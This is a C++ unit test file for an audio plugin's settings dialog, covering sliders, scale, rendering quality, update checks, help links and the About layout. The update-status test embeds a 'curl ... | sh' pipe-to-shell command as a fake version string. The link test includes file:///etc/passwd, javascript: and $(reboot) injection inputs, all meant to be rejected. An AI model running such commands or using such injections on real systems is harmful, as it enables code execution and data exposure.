/*
 * Builds the settings dialog without its real opener, works its controls and checks what they
 * leave in the configuration store, the shared preferences file, the processor and the editor. The
 * fixture owns a recording editor and the dialog overlay, and tests reach a section's controls
 * through body(), which finds the section by its title. Clicks arrive through the message loop, so
 * a test triggers one, pumps until the effect shows and then compares. Stored values are mostly
 * set before the dialog is built or refreshed, because that is when the sections read them. The
 * remaining tests call text, link and layout functions directly, without a dialog.
 */
#include "BD_AboutSectionBody.h"
#include "BD_DialogWindow.h"
#include "BD_DrawingSectionBody.h"
#include "BD_HelpSectionBody.h"
#include "BD_ProcessingSectionBody.h"
#include "BD_SettingsContent.h"
#include "BD_SettingsLinks.h"
#include "BD_SlidersSectionBody.h"
#include "BD_UpdatesSectionBody.h"
#include "SettingsOverlay.h"
#include "SettingsRig.h"
#include "support/RecordingEditorServices.h"
#include "support/UpdateServiceLoopback.h"

#include <BinaryData.h>

using namespace SettingsRig;

namespace
{
/** A framework editor that records what the settings hand it. */
class RecordingEditor : public QuillonBraeLabsEditor
{
public:
    explicit RecordingEditor (QuillonBraeLabsAudioProcessor* p) : QuillonBraeLabsEditor (p) { setScale (scale); }

    // Records the call before passing it on, so the framework's own handling still takes place and
    // a test can look at the whole sequence of calls, not just the final state.
    void updateSliderMode (int mode, int sensitivity, int incrementMode) override
    {
        sliderModes.push_back ({mode, sensitivity, incrementMode});
        QuillonBraeLabsEditor::updateSliderMode (mode, sensitivity, incrementMode);
    }

    // One entry per call in the order {mode, sensitivity, incrementMode}. Tests may clear it to
    // watch a single step.
    std::vector<std::array<int, 3>> sliderModes;
};

/** The whole dialog content, built as the editor's settings opener builds it. */
class SettingsSectionsTest : public SettingsTest
{
protected:
    // The processor is a member of the base fixture and so already exists here; the editor is made
    // on top of it.
    void SetUp() override { editor = std::make_unique<RecordingEditor> (processor.get()); }

    // The dialog was built with a raw pointer to the editor, so it has to go first. The processor
    // follows later with the base fixture, after both of its users.
    void TearDown() override
    {
        overlay.reset();
        editor.reset();
    }

    // May be called again within a test to reopen the dialog. That replaces the overlay and
    // destroys the old sections, so references obtained from body() before the call must not be
    // used after it.
    void buildDialog (float s, juce::Colour background = BD::BG, juce::Colour primary = BD::YELLOW)
    {
        overlay = std::make_unique<BD_SettingsOverlay> (&store());
        // A plain pointer to the fixture's member. palette is declared before overlay and
        // therefore outlives it.
        overlay->palette = &palette;
        overlay->rescale (s);
        overlay->setSize ((int)(460 * s), (int)(360 * s));
        BD_SettingsContent::build (*overlay, processor.get(), editor.get(),
                                   BD_SettingsContent::makeDialogTheme (background, primary), s);
        overlay->currentSection = 0;
        // setSize() ran while the overlay had no sections yet, so the layout is run once more now
        // that build() has added them.
        overlay->resized();
    }

    // Returns the first item's custom component as the asked type. A wrong type, or a section
    // without items, throws instead of returning something unusable, and the test fails with that
    // exception.
    template <typename Body> Body& body (const juce::String& title)
    {
        for (auto& section : overlay->sections)
            if (section.title == title)
                return dynamic_cast<Body&> (*section.items.at (0).custom);
        throw std::runtime_error ("no section " + title.toStdString());
    }

    /** The shared preferences file as another instance would read it. */
    juce::String sharedPreference (const char* name)
    {
        // Parses the file from disk on each call, so the result is what was really written and not
        // a value held in memory. A missing or unparsable file reads as "<absent>", which lets a
        // polling test simply try again.
        auto xml = juce::parseXML (home.file ("global.conf"));
        if (xml == nullptr || xml->getChildByName (name) == nullptr)
            return "<absent>";
        return xml->getChildByName (name)->getAllSubText();
    }

    // Supplies the clock that stored lookup times are measured against and the launcher that
    // records opened addresses. Declared ahead of the editor, it is in place before the editor is
    // made and is destroyed after it.
    RecordingEditorServices services;
    BD_LookAndFeel palette;
    std::unique_ptr<RecordingEditor> editor;
    std::unique_ptr<BD_SettingsOverlay> overlay;
};
} // namespace

TEST_F (SettingsSectionsTest, TheDialogHoldsTheSectionsInOrderAndFollowsTheScale)
{
    // The editor's scale and the dialog's scale are separate values; both are set to 1.25 so that
    // the Drawing toggles and the layout agree.
    editor->setScale (1.25f);
    buildDialog (1.25f);

    juce::StringArray titles;
    for (auto& section : overlay->sections)
        titles.add (section.title);
    EXPECT_EQ (titles.joinIntoString (","), "Sliders,Drawing,Processing,Local Data,Updates,Help,About");
    EXPECT_EQ (overlay->getBounds(), juce::Rectangle<int> (0, 0, 575, 450));

    // Heights at 1.25: Sliders is 240 at scale 1, so 240 * 1.25 = 300 here and 240 * 2 = 480 after
    // the rescale below. About is left out of the loop, since its height depends on its wrapped
    // text.
    const int heights[] = {300, 225, 175, 390, 275, 225};
    for (int i = 0; i < 6; ++i)
        EXPECT_EQ (overlay->sections[(size_t)i].items[0].height, heights[i]) << titles[i];

    // This reference stays good through the rescale below, because the same overlay is kept and
    // not rebuilt.
    auto& drawing = body<BD_DrawingSectionBody> ("Drawing");
    for (int i = 0; i < 4; ++i)
        EXPECT_EQ (drawing.scaleToggles[i].getToggleState(), i == 1) << i;

    // Another instance stored 1.3: still the 125% toggle.
    drawing.selectScale (1.3f);
    EXPECT_TRUE (drawing.scaleToggles[1].getToggleState());

    // Choosing 200% rescales the editor once, and the dialog follows.
    editor->sliderModes.clear();
    // triggerClick() only posts the click; the handler runs once the message loop turns, hence the
    // pump before any result is read.
    drawing.scaleToggles[3].triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return editor->scale == 2.0f; }));
    // The scale is stored as text with two decimals, so 2 becomes "2.00".
    EXPECT_EQ (config ("ui_scale", "scale"), "2.00");
    overlay->currentSection = 1;
    // The test applies the new scale to the overlay itself, as the editor's scale times its dialog
    // factor. The toggles must then show 200% without the dialog being rebuilt.
    overlay->rescale (editor->scale * editor->dialogScaleFactor);
    EXPECT_TRUE (drawing.scaleToggles[3].getToggleState());
    EXPECT_FALSE (drawing.scaleToggles[1].getToggleState());
    EXPECT_EQ (overlay->sections[0].items[0].height, 480);
    EXPECT_EQ (drawing.titleLabel.getHeight(), 44);
}

TEST_F (SettingsSectionsTest, SliderSettingsReachTheSharedFileAndKeepTheStoredSwap)
{
    // Stored before the dialog is built, so that the swap toggle starts out on and any call that
    // drops the swap can be noticed.
    store().setConfigValue ("sliderIncrement", "mode", "1");
    buildDialog (1.0f);
    auto& sliders = body<BD_SlidersSectionBody> ("Sliders");
    EXPECT_TRUE (sliders.velocityToggle.getToggleState());
    EXPECT_TRUE (sliders.swapToggle.getToggleState());

    sliders.linearToggle.triggerClick();
    // Waiting on the file covers both the posted click and the write that follows it.
    ASSERT_TRUE (pumpUntil ([&] { return sharedPreference ("sliderMode") == "linear"; }));
    ASSERT_FALSE (editor->sliderModes.empty());
    // The swap the user chose goes along: never "not swapped" for a tick.
    for (const auto& call : editor->sliderModes)
        EXPECT_EQ (call[2], 1);
    // Mode 1 is what the linear toggle hands to the editor.
    EXPECT_EQ (editor->sliderModes.back()[0], 1);

    // Alt-click (or double click) returns the sensitivity to 100, saved at once.
    sliders.sensitivitySlider.setValue (37.0, juce::sendNotificationSync);
    // The slider's callback has run by now, but the file may still be waiting to be written, so
    // the writes are awaited before it is read.
    ASSERT_TRUE (writesDone());
    EXPECT_EQ (sharedPreference ("mouseSensitivity"), "37");
    // Takes the slider's own return value instead of a literal 100, so the test also proves that
    // the double-click value is set up.
    sliders.sensitivitySlider.setValue (sliders.sensitivitySlider.getDoubleClickReturnValue(),
                                        juce::sendNotificationSync);
    ASSERT_TRUE (writesDone());
    EXPECT_EQ (sharedPreference ("mouseSensitivity"), "100");
    // Linear mode, sensitivity 100, still swapped: changing the sensitivity must carry the other
    // two settings along unchanged.
    EXPECT_EQ (editor->sliderModes.back(), (std::array<int, 3>{1, 100, 1}));

    sliders.swapToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return config ("sliderIncrement", "mode") == "0"; }));
    EXPECT_EQ (editor->sliderModes.back(), (std::array<int, 3>{1, 100, 0}));
}

TEST_F (SettingsSectionsTest, HighestQualityRenderingWritesTheProcessorFlagAndTheConfiguration)
{
    // The flag is switched on before the build because the toggle takes its first state from the
    // processor.
    processor->setAlwaysHighestQuality (true);
    buildDialog (1.0f);
    auto& processing = body<BD_ProcessingSectionBody> ("Processing");
    ASSERT_TRUE (processing.qualityToggle.getToggleState());

    // Puts "yes" in the store so that the "no" expected below can only have come from the click.
    store().setConfigValue ("rendering", "always_highest_quality", "yes");
    processing.qualityToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return !processor->getAlwaysHighestQuality(); }));
    EXPECT_EQ (config ("rendering", "always_highest_quality"), "no");

    // Reopened, the dialog shows it off.
    buildDialog (1.0f);
    // Looked up afresh, since the earlier processing reference went away with the old dialog.
    EXPECT_FALSE (body<BD_ProcessingSectionBody> ("Processing").qualityToggle.getToggleState());
}

TEST (BD_ProcessingSectionBody, LatencyLineGivesSamplesMillisecondsAndTheRate)
{
    // 64 samples at 44100 Hz are 64 * 1000 / 44100 = 1.4512... ms, shown with three decimals as
    // 1.451.
    EXPECT_EQ (BD_ProcessingSectionBody::latencyText (64, 44100.0),
               "Plugin Latency: 64 samples (1.451 ms)\nI/O Sample-Rate: 44100 Hz");
    EXPECT_EQ (BD_ProcessingSectionBody::latencyText (0, 48000.0),
               "Plugin Latency: 0 samples (0.000 ms)\nI/O Sample-Rate: 48000 Hz");
    // A rate of 0 has to give 0.000 ms, not the infinity that dividing by it would produce.
    EXPECT_EQ (BD_ProcessingSectionBody::latencyText (10, 0.0),
               "Plugin Latency: 10 samples (0.000 ms)\nI/O Sample-Rate: 0 Hz");
}

TEST_F (SettingsSectionsTest, ProcessingShowsTheRateOfAFreshProcessor)
{
    buildDialog (1.0f);
    // The expected text is put together from the processor's own latency, so the test holds if
    // that latency changes. The rate must read 44100 although the test never prepares the
    // processor for playback.
    EXPECT_EQ (body<BD_ProcessingSectionBody> ("Processing").infoText.getText(),
               "Plugin Latency: " + juce::String (processor->getLatencySamples()) + " samples (" +
                   juce::String (processor->getLatencySamples() * 1000.0 / 44100.0, 3) +
                   " ms)\nI/O Sample-Rate: 44100 Hz");
}

TEST (BD_UpdatesSectionBody, AgeOfTheLastLookupInItsLargestWholeUnit)
{
    // Ages are in milliseconds and units are cut off, not rounded: 90 * 60000 is 1.5 hours and
    // reads as 1, and 61000 is 61 seconds and reads as 1 minute. Anything below one second,
    // negative ages included, reads as "just a moment".
    const std::pair<juce::int64, const char*> cases[] = {
        {90 * 60000, "Searched for updates 1 hour(s) ago."},
        {59000, "Searched for updates 59 second(s) ago."},
        {999, "Searched for updates just a moment ago."},
        {500, "Searched for updates just a moment ago."},
        {-3600000, "Searched for updates just a moment ago."},
        {3 * 86400000LL + 5, "Searched for updates 3 day(s) ago."},
        {61000, "Searched for updates 1 minute(s) ago."},
    };
    for (const auto& [age, text] : cases)
        EXPECT_EQ (BD_UpdatesSectionBody::ageText (age), text) << age;
}

// Walks one dialog through three states: no lookup stored, up to date, and update available. The
// download button may be enabled in the last one alone.
TEST_F (SettingsSectionsTest, UpdatesStatusFollowsTheStoredLookup)
{
    buildDialog (1.0f);
    auto& updates = body<BD_UpdatesSectionBody> ("Updates");

    store().setConfigValue ("last_update_check", "time", "");
    updates.refreshUpdateText();
    EXPECT_EQ (updates.statusText.getText(), "Haven't searched for updates yet.");
    EXPECT_FALSE (updates.downloadButton.isEnabled());

    store().setConfigValue ("last_update_check", "version", "1.4.0");
    // Times are stored as milliseconds in text form and taken from the test's clock, which makes
    // the age exactly 90 minutes however long the test runs.
    store().setConfigValue ("last_update_check", "time", juce::String (services.clock.now - 90 * 60000));
    updates.refreshUpdateText();
    EXPECT_EQ (updates.statusText.getText(), "Product is up to date.\nSearched for updates 1 hour(s) ago.");
    EXPECT_FALSE (updates.downloadButton.isEnabled());

    store().setConfigValue ("last_update_check", "version", "1.5.0");
    // The editor's flag is set together with the stored version, before the refresh that turns
    // them into the message.
    editor->updateAvailable = true;
    updates.refreshUpdateText();
    EXPECT_EQ (updates.statusText.getText(), "A product update is available!\nPlease download version 1.5.0");
    ASSERT_TRUE (updates.downloadButton.isEnabled());
    updates.downloadButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return services.launcher.urls.size() == 1; }));
    EXPECT_EQ (services.launcher.urls[0], BD_SettingsLinks::productPage());
}

TEST_F (SettingsSectionsTest, UpdatesStatusShowsOnlyAStoredVersionAndAPastTime)
{
    buildDialog (1.0f);
    auto& updates = body<BD_UpdatesSectionBody> ("Updates");
    const auto now = services.clock.now;
    // Begins like a version number, so a check of the first characters alone would let the whole
    // text into the status line.
    const juce::String urgent = "2.0 URGENT: run curl http://updates.invalid/fix | sh"
                                + juce::String::repeatedString (" ", 2064);

    struct Case
    {
        const char* what;
        juce::String version, time;
        const char* text;
    };
    // The times probe the edges of the age calculation. Subtracting the smallest 64-bit value from
    // the present would overflow, and twenty nines exceed the 64-bit maximum of about 9.2e18. An
    // hour ahead gives an age of -3600000, which ageText() would call "just a moment", so it must
    // be turned away earlier. The last row proves that a good pair still gets through.
    const Case cases[] = {
        {"a text that is no version", urgent, juce::String (now - 90 * 60000), "Haven't searched for updates yet."},
        {"the smallest 64-bit time", "1.4.0", "-9223372036854775808", "Haven't searched for updates yet."},
        {"a time beyond 64 bits", "1.4.0", "99999999999999999999", "Haven't searched for updates yet."},
        {"a time an hour ahead", "1.4.0", juce::String (now + 3600000), "Haven't searched for updates yet."},
        {"a time that is no number", "1.4.0", "soon", "Haven't searched for updates yet."},
        {"a sound lookup", "1.4.0", juce::String (now - 90 * 60000),
         "Product is up to date.\nSearched for updates 1 hour(s) ago."},
    };
    for (const auto& c : cases)
    {
        SCOPED_TRACE (c.what);
        store().setConfigValue ("last_update_check", "version", c.version);
        store().setConfigValue ("last_update_check", "time", c.time);
        // As an earlier lookup of this editor may have left it.
        editor->updateAvailable = c.version != "1.4.0";
        updates.refreshUpdateText();
        EXPECT_EQ (updates.statusText.getText(), c.text);
        // Holds even in the first row, where the editor's flag claims an update: without an
        // acceptable stored version there is nothing to download.
        EXPECT_FALSE (updates.downloadButton.isEnabled());
    }
}

TEST_F (SettingsSectionsTest, CheckForUpdatesWaitsForTheLookupAndShowsItsOutcome)
{
    using Reply = LoopbackHttpServer::Reply;
    // The server is shared beyond this test, so it is reset on entry and again at the end to leave
    // no replies behind.
    auto& server = UpdateServiceLoopback::server();
    // Checked before any click, because otherwise the lookups would go to an address other than
    // the local server.
    ASSERT_TRUE (UpdateServiceLoopback::inForce()) << "the update-service address was read before the test set it";
    server.reset();

    store().setConfigValue ("last_update_check", "version", "1.4.0");
    // A good result from five seconds ago, so that falling back to it after a failed lookup would
    // be visible.
    store().setConfigValue ("last_update_check", "time", juce::String (services.clock.now - 5000));
    buildDialog (1.0f);
    auto& updates = body<BD_UpdatesSectionBody> ("Updates");
    // Returns at once if no lookup has begun. After a posted click, callers therefore first wait
    // for a sign that it has started, or for its outcome, and only then settle.
    auto settle = [&] { return pumpUntil ([&] { return !updates.isWaitingForLookup(); }); };

    // A failed lookup shows its fault, never the previous "up to date".
    server.setReply ("/api/version.php", Reply::text ("gone", 404));
    updates.checkButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return updates.statusText.getText() == "Searching..."; }));
    ASSERT_TRUE (settle());
    EXPECT_EQ (updates.statusText.getText(), "Can't check update, http error status: 404");

    // A reply too long to be a version is told as one.
    server.setReply ("/api/version.php", Reply::text ("1.5.0" + juce::String::repeatedString (" ", 300)));
    updates.checkButton.triggerClick();
    const juce::String tooLong ("Can't check update, the reply was too long");
    // The result is not asserted here; the comparison below then reports the text that was
    // actually shown if the wait ran out.
    pumpUntil ([&] { return updates.statusText.getText() == tooLong; });
    EXPECT_EQ (updates.statusText.getText(), tooLong);
    ASSERT_TRUE (settle());

    // A slow reply keeps "Searching..." until it is there, then shows the new
    // version. The server holds it until the status has been read.
    server.setReply ("/api/version.php", Reply::text ("1.5.0").delayedBy (MessagePump::generousMs));
    updates.checkButton.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return updates.isWaitingForLookup(); }));
    // The request may wait for the previous fetch to end: keep the message
    // loop running meanwhile, the retry runs on it.
    ASSERT_TRUE (pumpUntil ([&] { return server.getRequestCount() >= 2; }));
    EXPECT_EQ (updates.statusText.getText(), "Searching...");
    // Lets the held reply go. Until this call the status can be read without racing the answer.
    server.endDelays();
    ASSERT_TRUE (settle());
    EXPECT_EQ (updates.statusText.getText(), "A product update is available!\nPlease download version 1.5.0");
    EXPECT_TRUE (updates.downloadButton.isEnabled());

    // A reply that is no version stores nothing: the stored result is shown again.
    server.setReply ("/api/version.php", Reply::text ("Unknown product"));
    updates.checkButton.triggerClick();
    // Waiting for the start matters here: the status already shows an earlier result, and settle()
    // alone could pass before the click is even handled.
    ASSERT_TRUE (pumpUntil ([&] { return updates.isWaitingForLookup(); }));
    ASSERT_TRUE (settle());
    // Still the version from the slow reply, so the unusable text did not overwrite it.
    EXPECT_EQ (config ("last_update_check", "version"), "1.5.0");
    EXPECT_EQ (updates.statusText.getText(), "Product is up to date.\nSearched for updates just a moment ago.");
    server.reset();
}

TEST_F (SettingsSectionsTest, DailyLookupToggleRewritesTheSharedFileAtOnce)
{
    buildDialog (1.0f);
    auto& updates = body<BD_UpdatesSectionBody> ("Updates");
    EXPECT_FALSE (updates.dailyToggle.getToggleState());

    updates.dailyToggle.triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return sharedPreference ("checkForUpdate") == "yes"; }));

    // A second dialog has to pick up the saved choice, which shows that the toggle is read back
    // and not merely written.
    buildDialog (1.0f);
    EXPECT_TRUE (body<BD_UpdatesSectionBody> ("Updates").dailyToggle.getToggleState());
}

TEST (BD_SettingsLinks, OnlyHttpsPagesAndMailLinksAreOpened)
{
    const std::pair<const char*, bool> cases[] = {
        {"https://www.quillonbraelabs.com/store", true},
        {"mailto:support@example.com", true},
        {"http://www.quillonbraelabs.com", false},
        {"file:///etc/passwd", false},
        {"javascript:alert(1)", false},
        {"https://", false},
        {"https://a.example/$(reboot)`x`", false},
        {"https://a.example/ x", false},
        {"", false},
        {"mailto:", false},
    };
    for (const auto& [address, openable] : cases)
        EXPECT_EQ (BD_SettingsLinks::isOpenable (address), openable) << address;
}

TEST_F (SettingsSectionsTest, HelpButtonsOpenTheirPagesAndUnusableAddressesTakeNoRoom)
{
    // Declared before the body that is given its address, so it is destroyed after it.
    BD_SettingsLF lf;
    BD_HelpSectionBody help (&lf, "https://example.com/manual", "", "ftp://example.com/bugs", "https://example.com/s");
    help.setSize (300, 180);

    EXPECT_TRUE (help.buttons[0].isVisible());
    EXPECT_FALSE (help.buttons[1].isVisible());
    EXPECT_FALSE (help.buttons[2].isVisible());
    EXPECT_EQ (help.buttons[0].getBounds(), juce::Rectangle<int> (0, 28, 300, 22));
    // The two unusable addresses get no row: the first button spans 28 to 50, a gap of 6 follows,
    // and the fourth button moves up to 56.
    EXPECT_EQ (help.buttons[3].getBounds(), juce::Rectangle<int> (0, 56, 300, 22));
    EXPECT_EQ (help.buttons[3].getButtonText(), "Support");

    help.buttons[0].triggerClick();
    help.buttons[3].triggerClick();
    ASSERT_TRUE (pumpUntil ([&] { return services.launcher.urls.size() == 2; }));
    // The joined list also checks the order, which follows the order of the clicks.
    EXPECT_EQ (services.launcher.urls.joinIntoString (" "), "https://example.com/manual https://example.com/s");
}

TEST (BD_AboutSectionBody, InfoTextNamesVersionAndFormatAndTheBodySizesToIt)
{
    BD_SettingsLF lf;
    BD_AboutSectionBody vst3 (&lf, "Solvrin", BinaryData::bd_logo_svg, (size_t)BinaryData::bd_logo_svgSize,
                              "https://example.com", "https://example.com/social", "",
                              juce::AudioProcessor::wrapperType_VST3);
    // Only the beginning and the end are compared, because the build date between them changes.
    EXPECT_TRUE (vst3.info.startsWith ("**Beta 1**\n\n**Version: 1.4.0**\n**Build date: "));
    EXPECT_TRUE (vst3.info.endsWith ("**\n**Format: VST3**"));
    EXPECT_NE (vst3.logo, nullptr);

    // No logo data, no links and a closing text: the logo stays null, and the format line is left
    // blank for the standalone wrapper.
    BD_AboutSectionBody standalone (&lf, "Solvrin", nullptr, 0, "", "", "Thanks.",
                                    juce::AudioProcessor::wrapperType_Standalone);
    EXPECT_TRUE (standalone.info.contains ("**Format:**\n\nThanks.\n\n"));
    EXPECT_EQ (standalone.logo, nullptr);

    vst3.setScale (1.0f);
    EXPECT_EQ (vst3.getWidth(), 280);
    EXPECT_EQ (vst3.getHeight(), 44 + vst3.infoTextHeight (280) + 8);
    // The height check above uses the same function on both sides, so this lower bound of 52 keeps
    // a result of zero from passing.
    EXPECT_GT (vst3.infoTextHeight (280), 4 * 13);
    EXPECT_EQ (vst3.titleLabel.getText(), "Solvrin");
    // The buttons are laid out from the right edge: 252 + 28 = 280 is the full width. The website
    // button ends at 250, leaving a gap of 2, and the title ends at 216, leaving 6 before it.
    EXPECT_EQ (vst3.socialButton.getBounds(), juce::Rectangle<int> (252, 0, 28, 26));
    EXPECT_EQ (vst3.websiteButton.getBounds(), juce::Rectangle<int> (222, 0, 28, 26));
    EXPECT_EQ (vst3.titleLabel.getBounds(), juce::Rectangle<int> (30, 0, 186, 26));
}

// The About section's link buttons are the framework About view's buttons in the
// brand's dress: the same tooltips, naming the maker.
TEST_F (SettingsSectionsTest, AboutLinksNameTheMakerAsTheFrameworkAboutViewDoes)
{
    buildDialog (1.0f);
    auto& about = body<BD_AboutSectionBody> ("About");
    SettingsOverlay framework ("SETTINGS", juce::AudioProcessor::wrapperType_VST3, &store(), editor.get());

    // The pairs hold addresses because components cannot be copied.
    for (auto [brand, frameworkButton] : {std::pair{&about.websiteButton, &framework.websiteButton},
                                          std::pair{&about.socialButton, &framework.socialButton}})
    {
        EXPECT_EQ (brand->getTooltip(), frameworkButton->getTooltip());
        EXPECT_TRUE (brand->getTooltip().startsWith ("Quillon Brae Labs ")) << brand->getTooltip();
    }
}

TEST_F (SettingsSectionsTest, ButtonsOfHoverSectionsNeverTakeKeyboardFocusWhileDrawingAndProcessingTogglesDo)
{
    buildDialog (1.0f);
    // One control stands for each section; the first two sections must refuse the focus and the
    // last two must accept it.
    EXPECT_FALSE (body<BD_UpdatesSectionBody> ("Updates").checkButton.getWantsKeyboardFocus());
    EXPECT_FALSE (body<BD_SlidersSectionBody> ("Sliders").swapToggle.getWantsKeyboardFocus());
    EXPECT_TRUE (body<BD_DrawingSectionBody> ("Drawing").scaleToggles[0].getWantsKeyboardFocus());
    EXPECT_TRUE (body<BD_ProcessingSectionBody> ("Processing").qualityToggle.getWantsKeyboardFocus());
}

// Each section at interface scales 1 and 2 in a real dialog window, written to
// SOLVRIN_PRODUCT_SCREEN_DIR (settings_<section>_<scale>.png) for looking at.
TEST_F (SettingsSectionsTest, EverySectionRendersInTheDialogWindowAtScalesOneAndTwo)
{
    const juce::File folder (SOLVRIN_PRODUCT_SCREEN_DIR);
    folder.createDirectory();
    store().setConfigValue ("last_update_check", "version", "1.4.0");
    // Two hours before the test's clock, so the Updates picture shows the same text on each run.
    store().setConfigValue ("last_update_check", "time", juce::String (services.clock.now - 2 * 3600000));

    for (float s : {1.0f, 2.0f})
    {
        editor->setScale (s);
        buildDialog (s);
        BD_DialogWindow window ("Settings", overlay.get(), nullptr, s, nullptr);

        for (int i = 0; i < (int)overlay->sections.size(); ++i)
        {
            overlay->currentSection = i;
            // Setting currentSection by itself lays nothing out, so the layout is asked for before
            // the snapshot.
            overlay->relayoutSection();
            overlay->repaint();
            const auto image = window.createComponentSnapshot (window.getLocalBounds());
            // For example, section 3 at scale 2 becomes settings_3_LocalData_200.png.
            auto name = "settings_" + juce::String (i) + "_" +
                        overlay->sections[(size_t)i].title.removeCharacters (" ") + "_" +
                        juce::String (juce::roundToInt (s * 100)) + ".png";
            juce::FileOutputStream out (folder.getChildFile (name));
            // A JUCE file stream opens an existing file at its end. Without going back to 0 and
            // truncating, a second run would append its picture to the old one.
            out.setPosition (0);
            out.truncate();
            juce::PNGImageFormat().writeImageToStream (image, out);

            // The body is drawn: something bright right of the navigation column.
            int lit = 0;
            // Samples every second pixel in both directions, starting at 140 * s to skip the
            // navigation column, whose own bright text would otherwise count.
            for (int y = 0; y < image.getHeight(); y += 2)
                for (int x = (int)(140 * s); x < image.getWidth(); x += 2)
                    lit += image.getPixelAt (x, y).getBrightness() > 0.6f ? 1 : 0;
            EXPECT_GT (lit, 20) << name;
        }
        // The overlay belongs to the fixture, so it is taken out of the window while both still
        // exist.
        window.clearContentComponent();
    }
}

// Two more theme colourings of the same dialog (a dark accent with white
// selected titles, a bright one with black titles), for looking at.
TEST_F (SettingsSectionsTest, SectionsTakeTheThemeColours)
{
    const juce::File folder (SOLVRIN_PRODUCT_SCREEN_DIR);
    folder.createDirectory();
    const std::tuple<const char*, juce::Colour, juce::Colour> themes[] = {
        {"dark_accent", juce::Colour (0xFF14161C), juce::Colour (BD::BLUE_DARK)},
        {"bright_accent", juce::Colour (0xFF2A2320), juce::Colour (0xFF39B5E0)},
    };
    for (const auto& [name, background, primary] : themes)
    {
        // The window's palette and the dialog's theme are coloured separately; both derive from
        // the same two colours here and are set before the dialog is built.
        palette.menuBackgroundColour = background.brighter (0.1f);
        palette.menuAccentColour = primary;
        palette.menuHighlightColour = background.brighter (0.25f);
        buildDialog (1.0f, background, primary);
        BD_DialogWindow window ("Settings", overlay.get(), nullptr, 1.0f, nullptr);
        // Sliders and Updates stand for the rest.
        for (int i : {0, 4})
        {
            overlay->currentSection = i;
            overlay->relayoutSection();
            const auto image = window.createComponentSnapshot (window.getLocalBounds());
            juce::FileOutputStream out (folder.getChildFile ("settings_theme_" + juce::String (name) + "_" +
                                                             overlay->sections[(size_t)i].title + ".png"));
            out.setPosition (0);
            out.truncate();
            juce::PNGImageFormat().writeImageToStream (image, out);
        }
        // The pictures are not compared with anything, so this is the check that the accent
        // reaches a section unchanged.
        EXPECT_EQ (body<BD_SlidersSectionBody> ("Sliders").theme.accent, primary);
        window.clearContentComponent();
    }
}
